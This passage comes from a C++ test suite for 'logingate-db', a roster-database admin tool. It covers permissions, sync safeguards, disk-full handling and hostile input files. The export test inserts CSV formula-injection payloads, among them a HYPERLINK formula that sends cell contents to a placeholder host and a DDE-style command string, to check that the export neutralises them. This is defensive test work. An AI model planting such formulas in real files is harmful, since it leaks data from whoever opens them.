// init makes the folder and file readable by all whatever the umask, keeps the mode of a folder
// that was there, and says which; a folder it may not write, or a desk user's write, is named
// with the fix.
TEST(AdminTool, InitMakesTheDatabaseReadableByAll)
{
    SqliteFixture f;
    // Two folders deep, and neither is there: init has to make both and name both. The path in the
    // settings is relative to the settings file's folder, while the messages give it in full.
    const QString folder = f.dir() + QStringLiteral("/school/db");
    const QString db = folder + QStringLiteral("/book.db");
    f.writeAliases(QStringLiteral("[book]\ndriver = sqlite\npath = school/db/book.db\n"));
    // With a umask of 077 anything made in the plain way would be closed to other users. The modes
    // drwxr-xr-x and -rw-r--r-- show that init sets them itself, for the desks' logins must not
    // depend on the shell from which an administrator ran it.
    const ToolRun made = toolAs({QStringLiteral("init")}, 077);
    EXPECT_EQ(made.status, 0) << made.all().toStdString();
    EXPECT_TRUE(made.out.contains(QStringLiteral("made the folder %1, %2 (drwxr-xr-x), which every user may enter\n")
                                      .arg(f.dir() + QStringLiteral("/school"), folder)))
        << made.out.toStdString();
    EXPECT_TRUE(made.out.contains(QStringLiteral("made the file %1 (-rw-r--r--), which every user may read\n").arg(db)))
        << made.out.toStdString();
    const QFile::Permissions all = QFile::ReadOther | QFile::ExeOther;
    EXPECT_EQ(QFile::permissions(folder) & all, all);
    EXPECT_EQ(QFile::permissions(f.dir() + QStringLiteral("/school")) & all, all);
    EXPECT_TRUE(QFile::permissions(db) & QFile::ReadOther);

    // A folder the administrator made is kept as it is.
    QFile::remove(db);
    // Now the folder exists, with mode 0700, and just the file is missing. An administrator may
    // have closed it on purpose, so init leaves it alone, says that it did, and adds the same
    // warning that check would give. It still succeeds, as the database is made.
    ASSERT_TRUE(QFile::setPermissions(folder, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
    const ToolRun kept = toolAs({QStringLiteral("init")}, 022);
    EXPECT_EQ(kept.status, 0) << kept.all().toStdString();
    const QString closed = QStringLiteral("warning: the folder %1 may not be entered by users other than its owner and group "
                                          "(chmod o+x %1): desk users who are neither cannot log in");
    EXPECT_TRUE(kept.out.contains(QStringLiteral("kept the folder %1 as it was (drwx------)\n").arg(folder))) << kept.out.toStdString();
    EXPECT_TRUE(kept.out.contains(closed.arg(folder))) << kept.out.toStdString();
    ASSERT_TRUE(QFile::setPermissions(folder, QFile::permissions(f.dir())));

    // A folder above the ones made, closed to others: no claim that every user may enter, and
    // check's warning.
    QFile::remove(db);
    // The inner folder is gone and the outer one closed, so init makes a folder that is open but
    // cannot be reached by others. The message gives its mode and leaves out "which every user may
    // enter", as that would not be true, and the warning names the outer folder.
    ASSERT_TRUE(QDir(folder).removeRecursively());
    const QString school = f.dir() + QStringLiteral("/school");
    ASSERT_TRUE(QFile::setPermissions(school, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
    const ToolRun above = toolAs({QStringLiteral("init")}, 022);
    // Opened again directly after the run, before anything is compared: the steps that follow, as
    // another user, have to pass through it.
    ASSERT_TRUE(QFile::setPermissions(school, QFile::permissions(f.dir())));
    EXPECT_EQ(above.status, 0) << above.all().toStdString();
    EXPECT_TRUE(above.out.contains(QStringLiteral("made the folder %1 (drwxr-xr-x)\nmade the file %2 (-rw-r--r--)\n").arg(folder, db)))
        << above.out.toStdString();
    EXPECT_TRUE(above.out.contains(closed.arg(school))) << above.out.toStdString();
    EXPECT_FALSE(above.out.contains(QStringLiteral("every user"))) << above.out.toStdString();

    if (::geteuid() != 0)
        GTEST_SKIP() << "the desk user's cases take another user, which only root can run the tool as";
    // As a desk user: the administrator's file, and a folder of its own it may not write.
    const ToolRun desk = toolAs({QStringLiteral("import"), f.dir() + QStringLiteral("/none.csv")}, 022, QStringLiteral("65534"));
    Q_UNUSED(desk);
    writeFile(f, QStringLiteral("u.csv"), "姓名,学生证号,等级\na,1,1\n");
    // User 65534 may read root's database but not write to its folder, where SQLite has to put the
    // journal. The message names the folder, its owner and its mode. The advice is to run the tool
    // as the owner; to give the folder away with chown would open the roster to a desk user.
    const ToolRun write = toolAs({QStringLiteral("import"), f.dir() + QStringLiteral("/u.csv")}, 022, QStringLiteral("65534"));
    EXPECT_EQ(write.status, 1);
    EXPECT_TRUE(write.err.contains(QStringLiteral("logingate-db import: user nobody may not write %1 (owner root, mode "
                                                  "drwxr-xr-x), the folder in which SQLite keeps its journal").arg(folder)))
        << write.err.toStdString();
    EXPECT_TRUE(write.err.contains(QStringLiteral("hint: run this as the administrator (root, who owns it)\n"))) << write.err.toStdString();
    EXPECT_FALSE(write.err.contains(QStringLiteral("chown"))) << write.err.toStdString();
    const QString other = f.dir() + QStringLiteral("/other");
    f.writeAliases(QStringLiteral("[book]\ndriver = sqlite\npath = other/sub/book.db\n"));
    ASSERT_TRUE(QDir().mkdir(other));
    // This folder does belong to the user who runs the tool, but its mode has no write bit, not
    // even for the owner (dr-x---r-x). Creating a subfolder therefore fails, and the message has
    // to name the folder above as the obstacle, not the one that was to be made.
    ASSERT_EQ(::chown(QFile::encodeName(other).constData(), 65534, 65534), 0);
    ASSERT_TRUE(QFile::setPermissions(other, QFile::ReadOwner | QFile::ExeOwner | QFile::ReadOther | QFile::ExeOther));
    const ToolRun create = toolAs({QStringLiteral("init")}, 022, QStringLiteral("65534"));
    EXPECT_EQ(create.status, 1);
    EXPECT_TRUE(create.err.contains(QStringLiteral("logingate-db init: cannot create the folder %1/sub: user nobody may not "
                                                   "write %1 (owner nobody, mode dr-x---r-x)").arg(other)))
        << create.err.toStdString();
    EXPECT_TRUE(create.err.contains(QStringLiteral("logingate-db init: hint: as root, make the folder and give it to the "
                                                   "administrator: mkdir -p %1/sub && chown nobody %1/sub").arg(other)))
        << create.err.toStdString();
}

// A new database file is its owner's alone from the moment it exists, whatever the umask: a user
// who opened it before init set its mode would keep a descriptor that reads the roster later.
TEST(AdminTool, InitMakesTheFileForItsOwnerAloneFirst)
{
    SqliteFixture f;
    const QString db = f.dir() + QStringLiteral("/new/book.db");
    f.writeAliases(QStringLiteral("[book]\ndriver = sqlite\npath = new/book.db\n"));
    // The tool inherits the umask from the test at the moment it starts, so it is changed around
    // that one line and put back at once. 022 is the usual value, under which a file made in the
    // plain way would be readable by all.
    const mode_t was = ::umask(022);
    PausedTool tool({QStringLiteral("init")}, QStringLiteral("created"));
    ::umask(was);
    ASSERT_TRUE(tool.paused());
    struct stat made {};
    // The pause point "created" lies between the making of the file and the setting of its final
    // mode. At this moment the mode must be 0600. The permission is tested when a file is opened
    // and not at each read, so a mode that was open here and closed later would come too late.
    ASSERT_EQ(::stat(QFile::encodeName(db).constData(), &made), 0);
    EXPECT_EQ(made.st_mode & 07777, 0600u);
    tool.resume();
    const ToolRun done = tool.finish();
    EXPECT_EQ(done.status, 0) << done.all().toStdString();
    EXPECT_TRUE(done.out.contains(QStringLiteral("made the file %1 (-rw-r--r--), which every user may read\n").arg(db)))
        << done.out.toStdString();
}

// A role that may not create tables is told who may, or the GRANT that lets it.
TEST(AdminTool, InitNamesWhoMayCreateTheTable)
{
    const auto made = DbFixture::make("postgresql");
    if (!made)
        GTEST_SKIP() << "no test PostgreSQL server";
    auto *f = static_cast<PgFixture *>(made.get());
    // A second role that may enter the fixture's schema (USAGE) and has it in its search path, but
    // may not create anything there. Its name is derived from the fixture's role, so it is as
    // unique as that one.
    const std::string reader = f->role() + "_r";
    pgAdminExec("CREATE ROLE " + reader + " LOGIN PASSWORD 'reader-pw';"
                "GRANT USAGE ON SCHEMA " + f->role() + " TO " + reader + ";"
                "ALTER ROLE " + reader + " SET search_path = " + f->role());
    QString s = f->section();
    // The fixture's section is kept apart from the user and the password, so that the tool reaches
    // the same server and database as the other role. The replaced texts include "user = " and
    // "password = ", which keeps a role name that occurs elsewhere in the section as it is.
    s.replace(QString::fromStdString("user = " + f->role()), QString::fromStdString("user = " + reader));
    s.replace(QString::fromStdString("password = " + f->password()), QStringLiteral("password = reader-pw"));
    f->writeAliases(s);
    const ToolRun r = tool({QStringLiteral("init")});
    // Dropped before the expectations, so that no failure leaves the role on the server. DROP
    // OWNED takes back the USAGE that it was granted, without which DROP ROLE would be refused.
    pgAdminExec("DROP OWNED BY " + reader + "; DROP ROLE " + reader);
    EXPECT_EQ(r.status, 1);
    const QString role = QString::fromStdString(reader), schema = QString::fromStdString(f->role());
    EXPECT_TRUE(r.err.contains(QStringLiteral("logingate-db init: the role %1 may not create tables in the schema %2 of ")
                                   .arg(role, schema)))
        << r.err.toStdString();
    EXPECT_TRUE(r.err.contains(QStringLiteral("(it lacks CREATE on the schema)\nlogingate-db init: hint: run init as a role that "
                                              "may create tables there, such as its owner %1").arg(schema)))
        << r.err.toStdString();
    EXPECT_TRUE(r.err.contains(QStringLiteral("run: GRANT CREATE ON SCHEMA %1 TO %2.").arg(schema, role))) << r.err.toStdString();
}

// A sync that would empty the table, or most of it, asks first: a roster with no rows is refused
// outright, one that removes more than half of the records needs --force; a dry run says the
// same, and with --all names every line of each kind.
TEST_P(AdminTest, SyncAsksBeforeEmptyingMostOfTheTable)
{
    init();
    std::string rows;
    // The ten records u0 to u9, kept as text because they are inserted twice: once now, and again
    // after the dry run that wants an empty table.
    for (int i = 0; i < 10; ++i)
        rows += std::string(rows.empty() ? "" : ", ") + "('u" + std::to_string(i) + "', 'n" + std::to_string(i) + "', 1)";
    fixture->exec("INSERT INTO user_info VALUES " + rows + ";");
    const Users before = users();
    const QString empty = writeFile(*fixture, QStringLiteral("empty.csv"), "姓名,学生证号,等级\n");
    // Keeps u0 to u3 just as they are and adds six new names: 10 rows, 4 unchanged and 6 new. What
    // it lacks is u4 to u9, that is 6 of the table's 10 records and more than half. The number of
    // records would stay the same, which shows that it is the removals that are weighed.
    QByteArray csv = "姓名,学生证号,等级\nu0,n0,1\nu1,n1,1\nu2,n2,1\nu3,n3,1\n";
    for (int i = 0; i < 6; ++i)
        csv += "new" + QByteArray::number(i) + ",x,1\n";
    const QString shrunk = writeFile(*fixture, QStringLiteral("shrunk.csv"), csv);
    {
        // Into an empty table, the records are named as they stream in: every one, with --all.
        fixture->exec("DELETE FROM user_info;");
        const ToolRun r = tool({QStringLiteral("import"), shrunk, QStringLiteral("--dry-run"), QStringLiteral("--all")});
        EXPECT_EQ(r.status, 0) << r.all().toStdString();
        EXPECT_TRUE(r.out.contains(QStringLiteral("\nnew (10):\n  line 2 \"u0\"\n  line 3 \"u1\"\n  line 4 \"u2\"\n  line 5 \"u3\"\n"
                                                  "  line 6 \"new0\"\n  line 7 \"new1\"\n  line 8 \"new2\"\n  line 9 \"new3\"\n"
                                                  "  line 10 \"new4\"\n  line 11 \"new5\"\ndry run: nothing was written\n")))
            << r.out.toStdString();
        // The ten records return, so that the table is equal to `before` again, against which each
        // of the following cases is compared.
        fixture->exec("INSERT INTO user_info VALUES " + rows + ";");
    }
    const QString noRows = QStringLiteral("logingate-db import: %1 has no rows: a sync with it would remove every record of "
                                          "user_info\n").arg(empty);
    const QString sixOfTen = QStringLiteral("the sync would remove 6 of the 10 records of user_info, more than half\n");
    struct Case
    {
        QString file;
        QStringList options;
        int status;
        QStringList said;
    };
    // A file without rows is refused with --force as well, as it is hardly ever a roster. For the
    // shrunk one the dry run prints the full plan and then ends with status 1, just as the import
    // itself would without --force. Five names are listed and "1 more", or all six with --all. The
    // last two are errors of usage: each option needs the one it belongs to.
    const std::vector<Case> cases = {
        {empty, {QStringLiteral("--sync")}, 1, {noRows, QStringLiteral("import: nothing was written\n")}},
        {empty, {QStringLiteral("--sync"), QStringLiteral("--force")}, 1, {noRows}},
        {empty, {QStringLiteral("--sync"), QStringLiteral("--dry-run")}, 1, {noRows}},
        {shrunk, {QStringLiteral("--sync")}, 1,
         {QStringLiteral("logingate-db import: ") + sixOfTen,
          QStringLiteral("hint: check that %1 is the whole roster (--dry-run --all lists every name it would remove); add "
                         "--force to apply it\nlogingate-db import: nothing was written\n").arg(shrunk)}},
        {shrunk, {QStringLiteral("--sync"), QStringLiteral("--dry-run")}, 1,
         {QStringLiteral(": 6 new, 0 updated, 4 unchanged, 6 to remove\nnew: line 6 \"new0\", line 7 \"new1\", line 8 \"new2\", "
                         "line 9 \"new3\", line 10 \"new4\" and 1 more\nto remove: \"u4\", \"u5\", \"u6\", \"u7\", \"u8\" and 1 more\n"),
          QStringLiteral("logingate-db import: refused without --force: ") + sixOfTen}},
        {shrunk, {QStringLiteral("--sync"), QStringLiteral("--dry-run"), QStringLiteral("--all")}, 1,
         {QStringLiteral("\nnew (6):\n  line 6 \"new0\"\n  line 7 \"new1\"\n  line 8 \"new2\"\n  line 9 \"new3\"\n  line 10 \"new4\"\n"
                         "  line 11 \"new5\"\nto remove (6):\n  \"u4\"\n  \"u5\"\n  \"u6\"\n  \"u7\"\n  \"u8\"\n  \"u9\"\n")}},
        {shrunk, {QStringLiteral("--all")}, 2, {QStringLiteral("--all goes with --dry-run")}},
        {shrunk, {QStringLiteral("--force")}, 2, {QStringLiteral("--force goes with --sync")}},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE((QFileInfo(c.file).fileName() + u' ' + c.options.join(u' ')).toStdString());
        const ToolRun r = tool(QStringList{QStringLiteral("import"), c.file} + c.options);
        EXPECT_EQ(r.status, c.status) << r.all().toStdString();
        for (const QString &said : c.said)
            EXPECT_TRUE(r.all().contains(said)) << said.toStdString() << "\n" << r.all().toStdString();
        EXPECT_EQ(users(), before);
    }
    // With --force the same sync goes through: 4 records kept, 6 added and 6 removed leave 10, as
    // many as before.
    const ToolRun forced = tool({QStringLiteral("import"), shrunk, QStringLiteral("--sync"), QStringLiteral("--force")});
    EXPECT_EQ(forced.status, 0) << forced.all().toStdString();
    EXPECT_TRUE(forced.out.contains(QStringLiteral(": 6 new, 0 updated, 4 unchanged, 6 removed (not in the file)\n")))
        << forced.all().toStdString();
    EXPECT_EQ(users().size(), 10u);
    // Half of the table, and no more, goes without asking.
    const QString half = writeFile(*fixture, QStringLiteral("half.csv"), "姓名,学生证号,等级\nu0,n0,1\nu1,n1,1\nu2,n2,1\nu3,n3,1\nnew0,x,1\n");
    // The table now has u0 to u3 and new0 to new5. The file keeps five of these and leaves out
    // new1 to new5: 5 of 10 is exactly half, which is not more than half, so no --force is needed.
    // This fixes the limit from its other side.
    const ToolRun halved = tool({QStringLiteral("import"), half, QStringLiteral("--sync")});
    EXPECT_EQ(halved.status, 0) << halved.all().toStdString();
    EXPECT_TRUE(halved.out.contains(QStringLiteral(": 0 new, 0 updated, 5 unchanged, 5 removed (not in the file)\n")))
        << halved.all().toStdString();
    EXPECT_EQ(users().size(), 5u);
}

// An export holds no cell that a spreadsheet runs as a formula, starts with a UTF-8 byte-order
// mark (GB18030 has none), and import --sync reads it back with no change: names and numbers
// that start as formulas, and those that start with the mark itself.
TEST_P(AdminTest, ExportRunsNoFormulaInASpreadsheet)
{
    init();
    // Each character with which a spreadsheet starts a formula begins a name, a number or both: =,
    // +, -, @, a tab and a carriage return. Three values begin with the apostrophe itself, which
    // must survive although the export uses it as a mark. In SQL two apostrophes within a string
    // stand for one, so '''Ann' is the name 'Ann with the apostrophe in front.
    fixture->exec("INSERT INTO user_info VALUES ('=HYPERLINK(\"http://example.invalid/?\"&B3&B4,\"点我\")', '=1+1', 1),"
                  " ('+x|'' /C y''!A0', '+7', -1), ('-dash', '-', -5), ('@at', '@1', 2), ('\ttab', '\t1', 3),"
                  " ('\rcr', 'x', 4), ('''Ann', '''1', 5), ('''=marked', '''''', 6), ('O''Brien', '8', 7), ('张三', '9', 0);");
    const Users before = users();
    for (const char *encoding : {"utf-8", "gb18030"}) {
        SCOPED_TRACE(encoding);
        const bool utf8 = QByteArrayView(encoding) == "utf-8";
        const QString file = fixture->dir() + QStringLiteral("/formulas-%1.csv").arg(QLatin1StringView(encoding));
        const ToolRun e = tool({QStringLiteral("export"), file, QStringLiteral("--encoding"), QString::fromLatin1(encoding)});
        ASSERT_EQ(e.status, 0) << e.all().toStdString();
        QFile written(file);
        ASSERT_TRUE(written.open(QIODevice::ReadOnly));
        QByteArray bytes = written.readAll();
        EXPECT_EQ(bytes.startsWith("\xEF\xBB\xBF"), utf8);
        // The three bytes of the mark are no part of the first cell and would hide its first
        // character from the test below. For GB18030 there is nothing to remove, which the
        // comparison above has made sure of.
        if (utf8)
            bytes.remove(0, 3);
        const std::vector<csv::Record> records = csv::parse(bytes);
        // The header and ten records. The count comes first, as a cell that broke its row in two
        // would otherwise be judged as two harmless cells. The header is passed over in the loop,
        // and all three cells of each record are tested, the level too.
        ASSERT_EQ(records.size(), 11u);
        for (size_t i = 1; i < records.size(); ++i) {
            ASSERT_EQ(records[i].fields.size(), 3u) << records[i].line;
            for (const QByteArray &cell : records[i].fields)
                EXPECT_FALSE(csv::startsLikeFormula(QString::fromUtf8(cell))) << cell.toStdString();
        }
        QStringList options = {QStringLiteral("import"), file, QStringLiteral("--sync")};
        if (!utf8)
            options << QStringLiteral("--encoding") << QStringLiteral("gb18030");
        const ToolRun back = tool(options);
        EXPECT_EQ(back.status, 0) << back.all().toStdString();
        // The file must not only be harmless but complete: what the export added in front of a
        // cell has to be taken off by the import, and an apostrophe that was there from the start
        // has to stay. All ten records come back as unchanged.
        EXPECT_TRUE(back.out.contains(QStringLiteral(": 0 new, 0 updated, 10 unchanged, 0 removed (not in the file)\n")))
            << back.all().toStdString();
        EXPECT_EQ(users(), before);
    }
}

// An export that fills its disk says so as the system does, and leaves neither the file nor the
// one it wrote beside it: into a tmpfs of 64 KiB, in a mount namespace of the export's own.
TEST(AdminTool, ExportToAFullDiskLeavesNothing)
{
    SqliteFixture f;
    // 20,000 records of at least 19 bytes each ("student0,number0,1" and a newline) make 380,000
    // bytes or more, well over the 65,536 of the small disk. The failure therefore comes in the
    // middle of writing and not at the opening of the file.
    f.exec(UserTable + "WITH RECURSIVE n(i) AS (SELECT 0 UNION ALL SELECT i + 1 FROM n WHERE i < 19999)"
                       " INSERT INTO user_info SELECT 'student' || i, 'number' || i, 1 FROM n;");
    const QString disk = f.dir() + QStringLiteral("/disk");
    ASSERT_TRUE(QDir().mkpath(disk));
    // Runs inside the namespace: mounts the small disk on $1, runs the tool $2 and lists what is
    // left there. The tool's status is put aside at once, since the echo would replace it. The
    // listing has to be made here, because the mount is gone for everybody else once the namespace
    // ends. Hidden files are listed too.
    const QString script = QStringLiteral("mount -t tmpfs -o size=64k logingate-test \"$1\" || exit 77\n"
                                          "\"$2\" export \"$1/backup.csv\"\nstatus=$?\necho \"left: $(ls -A \"$1\")\"\nexit $status\n");
    const ToolRun r = run(QStringLiteral("unshare"), {QStringLiteral("--mount"), QStringLiteral("--propagation"), QStringLiteral("private"),
                                                      QStringLiteral("bash"), QStringLiteral("-c"), script, QStringLiteral("bash"), disk,
                                                      QStringLiteral(LOGINGATE_DB)});
    if (r.status == 77 || r.err.startsWith(QStringLiteral("unshare: ")))
        GTEST_SKIP() << "no mount namespace with a tmpfs of its own can be made here: " << r.err.toStdString();
    EXPECT_EQ(r.status, 1) << r.all().toStdString();
    EXPECT_TRUE(r.err.contains(QStringLiteral("logingate-db export: cannot write %1/backup.csv: No space left on device\n"
                                              "logingate-db export: hint: make room on its disk, or name a file on another one\n")
                                   .arg(disk)))
        << r.err.toStdString();
    EXPECT_TRUE(r.err.endsWith(QStringLiteral("logingate-db export: nothing was written\n"))) << r.err.toStdString();
    // Nothing after "left: " means that neither the target nor the file beside it remains. A
    // partial backup that looked whole would be worse than none.
    EXPECT_TRUE(r.out.endsWith(QStringLiteral("\nleft: \n"))) << r.out.toStdString();
}

// logingate-db import run by bash with its address space bounded (RLIMIT_AS, in KiB), so that a
// read without a bound ends in a failure to allocate, not in the machine's memory: `command`
// runs it as "$0" "$@".
// AddressSanitizer reserves terabytes of address space for its shadow as the program starts, so
// a sanitized build runs without the bound: there the sanitizer's own allocation limit below
// stands in for it.
ToolRun boundedImport(int kib, const QString &command, const QStringList &args)
{
#if defined(__SANITIZE_ADDRESS__)
    // The sanitizer's limit is added to the options that are already set, with a colon between
    // when there are any, so that those of the test run stay in force. The limit is in MiB and the
    // argument in KiB, hence the division: 204800 becomes 200.
    const QString bound = QStringLiteral("export ASAN_OPTIONS=\"${ASAN_OPTIONS:+$ASAN_OPTIONS:}malloc_limit_mb=%1\"")
                              .arg(kib / 1024);
#else
    const QString bound = QStringLiteral("ulimit -v %1").arg(kib);
#endif
    // With bash -c, the first argument after the command is its $0, the others $1 and so on. So
    // "$0" "$@" in the command is the tool, "import" and the file. The bound is set in the same
    // shell and passes on to what it starts.
    return run(QStringLiteral("bash"), QStringList{QStringLiteral("-c"), bound + QStringLiteral(" && ") + command,
                                                   QStringLiteral(LOGINGATE_DB), QStringLiteral("import")} + args);
}

// What a desk user may hand over as a roster: a FIFO (which no one writes), a link to
// /dev/zero, a folder, a file too large and a pipe too long. Each is refused at once with what
// it is, in little memory, and nothing is written; none may keep the tool waiting, and the run
// has a generous bound rather than a timed assertion.
TEST(AdminTool, RosterFilesFromOutside)
{
    SqliteFixture f;
    f.exec(UserTable + "INSERT INTO user_info VALUES ('kept', 'k', 1);");
    const Users before = users();
    const QString fifo = f.dir() + QStringLiteral("/fifo.csv");
    ASSERT_EQ(::mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
    const QString zero = f.dir() + QStringLiteral("/zero.csv");
    ASSERT_TRUE(QFile::link(QStringLiteral("/dev/zero"), zero));
    const QString folder = f.dir() + QStringLiteral("/folder.csv");
    ASSERT_TRUE(QDir().mkpath(folder));
    // A sparse file one byte over the limit: read whole, it would take 256 MiB.
    const QString large = f.dir() + QStringLiteral("/large.csv");
    {
        QFile file(large);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write("姓名,学生证号,等级\n");
        // Writes no data, it just moves the end of the file: 256 × 1,048,576 + 1 = 268,435,457
        // bytes, the number that the message must give. The tool can know it from the file's size,
        // without reading any of it.
        ASSERT_EQ(::ftruncate(file.handle(), (qint64(256) << 20) + 1), 0);
    }
    // The shell replaces itself with the tool, so that its status is the tool's, without a process
    // between. "$0" and "$@" are filled in by boundedImport.
    const QString exec = QStringLiteral("exec \"$0\" \"$@\"");
    const QString pipeHint = QStringLiteral("hint: to read the roster from a program, pipe it into \"logingate-db import -\"\n");
    struct Case
    {
        const char *label;
        int kib;
        QString command;
        QString file;
        QStringList said;
    };
    // Most cases get 200 MiB, less than the 256 MiB that a roster may have, so a tool that read
    // such a file to the limit would fail. A pipe has no size to ask for and must be read to find
    // out; that case gets 450 MiB, enough for the limit itself but not for copies of it, and a
    // source of 300 MiB.
    const std::vector<Case> cases = {
        {"a FIFO", 204800, exec, fifo, {fifo + QStringLiteral(" is a named pipe (FIFO), not a file\n"), pipeHint}},
        {"a link to /dev/zero", 204800, exec, zero,
         {zero + QStringLiteral(" leads to /dev/zero, a device, not a file\n"), QStringLiteral("hint: name the roster's CSV file itself\n")}},
        {"a folder", 204800, exec, folder, {folder + QStringLiteral(" is a folder, not a file\n")}},
        {"a file over the limit", 204800, exec, large,
         {large + QStringLiteral(" is 268435457 bytes, over the 256 MiB a roster may be\n")}},
        {"/dev/zero on standard input", 204800, exec + QStringLiteral(" < /dev/zero"), QStringLiteral("-"),
         {QStringLiteral("standard input is a device, not a file\n")}},
        // Read up to the limit and no further, in memory of its size.
        {"a pipe over the limit", 460800, QStringLiteral("head -c 300M /dev/zero | \"$0\" \"$@\""), QStringLiteral("-"),
         {QStringLiteral("standard input is more than 256 MiB, over the 256 MiB a roster may be\n")}},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.label);
        const ToolRun r = boundedImport(c.kib, c.command, {c.file});
        EXPECT_EQ(r.status, 1) << r.all().toStdString();
        for (const QString &said : c.said)
            EXPECT_TRUE(r.err.contains(QStringLiteral("logingate-db import: ") + said)) << said.toStdString() << "\n"
                                                                                      << r.err.toStdString();
        EXPECT_TRUE(r.err.endsWith(QStringLiteral("logingate-db import: nothing was written\n"))) << r.err.toStdString();
        // After each refusal the table is compared in full. A fixture for all cases is enough,
        // because none of them may change it.
        EXPECT_EQ(users(), before);
    }
    // A roster on standard input, from a pipe or a file, is imported as a file is.
    const QString roster = f.dir() + QStringLiteral("/roster.csv");
    {
        QFile file(roster);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write("姓名,学生证号,等级\nkept,k,1\nfresh,f,2\n");
    }
    // Here "$0" is the tool and "$1" the roster, and the command's own arguments are in the text.
    // Once standard input is a pipe and once the file itself, which the tool must accept alike
    // although the refusals above treat the two differently. The second round finds the record
    // that the first one wrote, which a sync accepts.
    for (const QString &command : {QStringLiteral("cat \"$1\" | \"$0\" import - --sync"), QStringLiteral("exec \"$0\" import - --sync < \"$1\"")}) {
        SCOPED_TRACE(command.toStdString());
        const ToolRun r = run(QStringLiteral("bash"), {QStringLiteral("-c"), command, QStringLiteral(LOGINGATE_DB), roster});
        EXPECT_EQ(r.status, 0) << r.all().toStdString();
        EXPECT_TRUE(r.out.contains(QStringLiteral("reading standard input as UTF-8, its fields separated by commas\n")))
            << r.out.toStdString();
        EXPECT_EQ(lookUp(QStringLiteral("fresh")), u"f");
    }
}

// The system call a process waits in (the first number of /proc/PID/syscall), or -1 while it
// runs; and the first argument of that call.
std::pair<long, QByteArray> waitingIn(pid_t pid)
{
    // A waiting process shows the number of its system call and its arguments, such as "0 0x0
    // 0x7ffd..." for a read from descriptor 0; one that runs shows the word "running", which is no
    // number and gives -1. value() yields an empty array where a field is missing, so a short line
    // does no harm. A process that is gone gives -1 too.
    QFile f(QStringLiteral("/proc/%1/syscall").arg(pid));
    if (!f.open(QIODevice::ReadOnly))
        return {-1, {}};
    const QList<QByteArray> fields = f.readAll().trimmed().split(' ');
    bool number = false;
    const long call = fields.value(0).toLong(&number);
    return {number ? call : -1, fields.value(1)};
}

// Waits until `pid` waits in the system call `call`, for at most a generous minute.
bool waitUntilIn(pid_t pid, long call)
{
    // Polls every 0.2 ms. Signal 0 is not delivered and just asks whether the process still
    // exists, so that a tool which has ended early fails the test at once instead of after the
    // minute.
    QElapsedTimer timer;
    timer.start();
    while (waitingIn(pid).first != call) {
        if (timer.elapsed() > 60000 || ::kill(pid, 0) != 0)
            return false;
        QThread::usleep(200);
    }
    return true;
}

// A stop signal while import waits for standard input that does not come: it ends at once.
TEST(ImportStop, WhileStandardInputIsSilent)
{
    SqliteFixture f;
    f.exec(UserTable + "INSERT INTO user_info VALUES ('kept', 'k', 1);");
    QProcess p;
    // QProcess gives the tool a pipe as its standard input, and the test neither writes to it nor
    // closes it: the read has no data and no end. This is a user who types "import -" and forgets
    // the file.
    p.start(QStringLiteral(LOGINGATE_DB), {QStringLiteral("import"), QStringLiteral("-")});
    ASSERT_TRUE(p.waitForStarted());
    const pid_t pid = pid_t(p.processId());
    // The signal is not sent until the tool really waits in read(), and the descriptor is compared
    // as well: 0x0 is standard input, whereas a read from some other file on the way there would
    // be another one. A signal during start-up would test something else.
    ASSERT_TRUE(waitUntilIn(pid, SYS_read));
    EXPECT_EQ(waitingIn(pid).second, "0x0");   // standard input
    ::kill(pid, SIGINT);
    ASSERT_TRUE(p.waitForFinished(60000));
    EXPECT_EQ(p.exitCode(), 128 + SIGINT);
    EXPECT_TRUE(QString::fromUtf8(p.readAllStandardError())
                    .endsWith(QStringLiteral("logingate-db import: stopped by SIGINT\nlogingate-db import: nothing was written\n")));
    EXPECT_EQ(lookUp(QStringLiteral("kept")), u"k");
}

// In a child of the test, in a mount namespace of its own: a user-space file system at `mount`
// that answers no lookup until the kernel passes an interrupt on, as a stuck network file
// system does, and the tool run there with `argv`, its output to `out`. Writes the tool's pid to
// `report`, then 'L' when the tool's lookup waits; exits with the tool's status (77 when no
// such file system can be made). Makes only system calls: the test is a threaded process.
[[noreturn]] void stuckFileSystem(const char *mount, const char *options, int fuse, char *const argv[], int out, int report)
{
    // The namespace keeps the mount out of sight of the rest of the machine, and making the whole
    // tree private keeps it from passing back to the parent's. Any of the three failing means that
    // the machine does not allow it, which 77 reports to the test.
    if (::unshare(CLONE_NEWNS) != 0 || ::mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr) != 0
        || ::mount("logingate-test", mount, "fuse", MS_NOSUID | MS_NODEV, options) != 0)
        ::_exit(77);
    // The tool is a child of this process, since this one has to serve the file system in the
    // meantime. Both of its outputs go to the same file. 127 is the shell's status for a program
    // that could not be started, and 126 below stands for a report that could not be written.
    const pid_t tool = ::fork();
    if (tool == 0) {
        ::dup2(out, STDOUT_FILENO);
        ::dup2(out, STDERR_FILENO);
        ::execv(argv[0], argv);
        ::_exit(127);
    }
    if (::write(report, &tool, sizeof tool) != sizeof tool)
        ::_exit(126);
    // A descriptor for the tool's process, which becomes readable when it ends. poll can then wait
    // for the kernel's requests and for the tool's end at once. Where the call is not available it
    // gives -1, and only the requests are waited for.
    const int toolFd = int(::syscall(SYS_pidfd_open, tool, 0));
    // Static, so that it does not take 256 KiB of the stack. The kernel refuses to hand over
    // requests to a buffer that is smaller than the largest it may send.
    static char request[1 << 18];
    for (;;) {
        pollfd ready[2] = {{fuse, POLLIN, 0}, {toolFd, POLLIN, 0}};
        if (::poll(ready, toolFd < 0 ? 1 : 2, -1) < 0)
            continue;
        if (ready[1].revents)
            break;
        const ssize_t n = ::read(fuse, request, sizeof request);
        if (n < ssize_t(sizeof(fuse_in_header)))
            break;
        fuse_in_header in;
        std::memcpy(&in, request, sizeof in);
        // A reply is a header with the length, the error as a negative number and the number of
        // the request that it answers, followed by the body if there is one. The kernel wants it
        // in a single write, so writev joins the two parts.
        const auto reply = [&](uint64_t unique, int error, const void *body, size_t size) {
            fuse_out_header head = {uint32_t(sizeof head + size), error, unique};
            iovec parts[2] = {{&head, sizeof head}, {const_cast<void *>(body), size}};
            (void)::writev(fuse, parts, size > 0 ? 2 : 1);
        };
